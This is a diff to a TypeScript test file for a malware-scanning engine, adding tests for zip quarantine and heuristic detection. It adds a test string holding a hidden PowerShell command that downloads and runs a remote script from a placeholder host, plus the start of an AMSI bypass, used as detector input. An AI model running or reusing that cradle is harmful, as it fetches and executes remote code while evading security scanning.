@@ -7,6 +7,7 @@ import { join } from 'node:path';
 import { buildDbFromMeta } from '../../../src/engine/db/build.ts';
 import { dbParts } from '../../../tools/db/builder.ts';
 import { isolateHome } from '../../helpers/home.ts';
+import { zipOf } from '../../helpers/zip.ts';
 
 // The home folder (and with it the vault) and the data home are fixed when the engine loads.
 const { home, vault } = isolateHome();
@@ -26,6 +27,11 @@ const { meta, md5: md5s, sha } = dbParts({
   strings: [{ name: 'Text.Dropper', kind: 'malware', level: 'strong', any: [{ re: 'dropper-marker-7731' }] }],
 });
 ENGINE.loadFromDb(buildDbFromMeta(meta, md5s, sha), 'test');
+
+// A hidden PowerShell launch of a download cradle with an AMSI bypass: a strong heuristic verdict
+// (score 100), not a known threat.
+const CRADLE = "powershell -w hidden -nop -c \"IEX (New-Object Net.WebClient).DownloadString('https://example.test/p.ps1')\"\n" +
+  "$a = [Ref].Assembly.GetType('System.Management.Automation.AmsiUtils')\n";
 
 const downloads = join(home, 'Downloads');
 const INDEX = join(vault, 'ostrane-index.json');
@@ -112,6 +118,15 @@ describe('a known threat in Downloads', () => {
       rmSync(dir, { recursive: true, force: true });
     }
   });
+
+  test('a zip holding a listed program is quarantined whole, led by the member hit', async () => {
+    const p = put('tools.zip', zipOf([{ name: 'readme.txt', data: 'hello' }, { name: 'bin/tool.exe', data: PROGRAM }]));
+    const f = await protectFile(p, { knownOnly: true });
+    assert.equal(f?.action, 'quarantined');
+    assert.deepEqual([f?.engine, f?.signature, f?.confirmed], ['ostrane-hash', 'Win.Trojan.Listed', true]);
+    assert.equal(existsSync(p), false);
+    assert.equal(index().entries[0]!.signature, 'Win.Trojan.Listed');
+  });
 });
 
 describe('files that get no action', () => {
@@ -132,11 +147,19 @@ describe('files that get no action', () => {
     assert.equal((await protectFile(p, { knownOnly: true, dryRun: true }))?.action, 'would-quarantine', 'untrusted, it is a threat');
   });
 
-  test('a strong detection that is no known threat is dropped when only known threats count', async () => {
+  test('a heuristic verdict alone gives null when only known threats count', async () => {
+    const p = put('run.ps1', CRADLE);
+    assert.equal(await protectFile(p, { knownOnly: true }), null);
+    const f = await protectFile(p, { dryRun: true });
+    assert.deepEqual([f?.action, f?.engine, f?.level, f?.score, f?.confirmed], ['would-quarantine', 'ostrane-heuristic', 'strong', 100, false], 'counted, it would be moved');
+    assert.deepEqual(f?.signals, [{ id: 'ps-cradle', w: 45 }, { id: 'amsi-bypass', w: 45 }, { id: 'ps-hidden', w: 15 }, { id: 'script-combo', w: 15 }], 'signals reduced to id and weight');
+  });
+
+  test('a strong string-rule hit is dropped when only known threats count, and otherwise reported but never moved', async () => {
     const p = put('notes.txt', 'see dropper-marker-7731 here');
     assert.equal(await protectFile(p, { knownOnly: true }), null);
     const f = await protectFile(p);
-    assert.deepEqual([f?.action, f?.engine], ['flagged', 'ostrane-string'], 'without knownOnly it is reported, never moved');
+    assert.deepEqual([f?.action, f?.engine], ['flagged', 'ostrane-string']);
     assert.ok(existsSync(p));
   });
 
